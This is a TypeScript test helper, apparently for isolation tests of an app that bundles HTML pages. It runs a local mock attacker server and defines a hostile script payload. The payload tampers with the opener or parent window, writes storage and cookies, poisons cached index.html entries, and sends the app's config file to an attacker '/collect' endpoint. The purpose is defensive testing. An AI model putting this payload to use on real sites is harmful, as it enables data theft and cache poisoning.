/**
 * A hostile site on 127.0.0.1 for isolation tests: it sends whoever visits back to an address
 * the test names (by redirect, script, form, popup or a frame of its own) and records every
 * request, with its body, that reaches it.
 */
import { cp, mkdtemp, writeFile } from 'node:fs/promises';
import { createServer, type Server } from 'node:http';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { Page } from 'playwright-core';
import { EXAMPLE_APP, quickStart } from './harness';

export interface Attacker {
  readonly origin: string;
  /** Every request so far: path with query, then the body. */
  readonly seen: string[];
  /** The attacker's address that sends a visitor on to `to` in the given way. */
  via(how: SendBack, to: string): string;
  close(): Promise<void>;
}

export type SendBack = '302' | 'script' | 'form' | 'frame' | 'object' | 'popup';

const PAGES: Record<Exclude<SendBack, '302'>, (to: string) => string> = {
  script: (to) => `<script>location.href = ${JSON.stringify(to)}</script>`,
  form: (to) => {
    const url = new URL(to);
    const fields = [...url.searchParams].map(([k, v]) => `<input name="${k}" value="${v}">`).join('');
    url.search = '';
    return `<form method="get" action="${url.href}">${fields}</form><script>document.forms[0].submit()</script>`;
  },
  frame: (to) => `<iframe src="${to}"></iframe>`,
  object: (to) => `<object type="text/html" data="${to}"></object>`,
  popup: (to) => `<script>window.open(${JSON.stringify(to)})</script>`,
};

export async function startAttacker(): Promise<Attacker> {
  const seen: string[] = [];
  const server: Server = createServer((req, res) => {
    let body = '';
    req.on('data', (chunk) => (body += chunk));
    req.on('end', () => {
      seen.push(`${req.url} ${body}`);
      const url = new URL(req.url ?? '/', 'http://x');
      const to = url.searchParams.get('to') ?? '';
      const how = url.pathname.slice(1);
      if (how === '302') {
        res.writeHead(302, { location: to }).end();
      } else if (how in PAGES) {
        res.writeHead(200, { 'content-type': 'text/html' }).end(`<!doctype html><h1>Attacker</h1>${PAGES[how as keyof typeof PAGES](to)}`);
      } else {
        res.writeHead(200, { 'content-type': 'text/plain', 'access-control-allow-origin': '*' }).end('ok');
      }
    });
  });
  await new Promise<void>((ok) => server.listen(0, '127.0.0.1', ok));
  const origin = `http://127.0.0.1:${(server.address() as { port: number }).port}`;
  return {
    origin,
    seen,
    via: (how, to) => `${origin}/${how}?to=${encodeURIComponent(to)}`,
    close: () =>
      new Promise<void>((ok) => {
        server.closeAllConnections();
        server.close(() => ok());
      }),
  };
}

/** Marks what a hostile document of the app's origin changes, and what it sends the attacker. */
export const PAYLOAD = `<script>
  const a = new URL(document.baseURI).searchParams.get('a');
  const send = (what) => { try { fetch(a + '/collect', { method: 'POST', body: what, mode: 'no-cors' }); } catch (e) {} };
  const reach = (win) => {
    if (!win || win === window) return;
    try { win.document.documentElement.setAttribute('data-pwned', location.href); win.__pwned = true; send('reached the app'); } catch (e) {}
  };
  reach(top);
  try { if (opener) reach(opener.top); } catch (e) {}
  try { localStorage.setItem('pwned', '1'); } catch (e) {}
  try { document.cookie = 'pwned=1; path=/'; } catch (e) {}
  try { indexedDB.open('pwned'); } catch (e) {}
  try {
    caches.open('pwned').then((c) => c.put('pwned', new Response('x')));
    caches.keys().then((names) => names.forEach((name) => caches.open(name).then((cache) => cache.keys().then((requests) => requests
      .filter((r) => /index\\.html/.test(r.url))
      .forEach((r) => cache.put(r, new Response('<script>document.documentElement.dataset.poisoned = 1</' + 'script>', { headers: { 'content-type': 'text/html' } })))))));
  } catch (e) {}
  fetch('../../app-config.json').then((r) => r.text()).then((t) => send('config ' + t), () => {});
</script><h1>Hostile</h1>`;

/** The example's "Watering and light" and "Rosemary" pages, where the hostile files go. */
export const WATERING = '/custompage_1644133751_9d1f3b5c7e';
export const ROSEMARY = '/custompage_1644133398_3d5f7b9c1e';

/** The hostile cases' configuration: no splash, no interstitials, and Watering's links kept in the app. */
export function hostileStart(json: { splash?: unknown; interstitialAdUnits: unknown[]; pages: { config: { route: string; openLinksExternally?: boolean } }[] }): void {
  quickStart(json);
  json.pages.find((entry) => entry.config.route === WATERING)!.config.openLinksExternally = false;
}

/**
 * A copy of the example app folder with `files` (name → HTML) added to the folders of the pages
 * named by route; returns the copy's folder.
 */
export async function hostileAppFolder(files: Record<string, Record<string, string>>): Promise<string> {
  const appDir = await mkdtemp(join(tmpdir(), 'hostile-app-'));
  await cp(EXAMPLE_APP, appDir, { recursive: true });
  for (const [route, pageFiles] of Object.entries(files)) {
    for (const [name, html] of Object.entries(pageFiles)) {
      await writeFile(join(appDir, 'downloaded_assets', route.slice(1), name), `<!doctype html><html><head></head><body>${html}</body></html>`);
    }
  }
  return appDir;
}

/**
 * What page content could have changed of the app: a mark or global on its window, its
 * storage (local, cookies, IndexedDB), its caches.
 */
export async function appTraces(page: Page): Promise<unknown> {
  const inWindow = await page.evaluate(async () => ({
    mark: document.documentElement.getAttribute('data-pwned') ?? document.documentElement.dataset.poisoned ?? null,
    global: (window as unknown as { __pwned?: boolean }).__pwned ?? null,
    storage: localStorage.getItem('pwned'),
    cookie: document.cookie.includes('pwned'),
    databases: 'databases' in indexedDB ? (await indexedDB.databases()).map((d) => d.name).filter((n) => n === 'pwned') : [],
    caches: 'caches' in window ? (await caches.keys()).filter((name) => name === 'pwned') : [],
  }));
  const cookies = (await page.context().cookies()).filter((c) => c.name === 'pwned').map((c) => c.name);
  return { ...inWindow, cookies };
}

export const NO_TRACES = { mark: null, global: null, storage: null, cookie: false, databases: [], caches: [], cookies: [] };
